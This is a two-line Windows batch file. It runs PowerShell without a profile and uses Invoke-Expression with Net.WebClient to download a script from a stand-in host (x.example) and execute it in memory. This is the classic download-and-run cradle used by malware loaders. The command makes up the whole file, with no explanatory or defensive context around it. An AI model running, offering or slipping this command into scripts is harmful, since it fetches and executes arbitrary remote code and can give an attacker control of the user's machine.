@echo off
POWERSHELL -NoP -C "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a')"
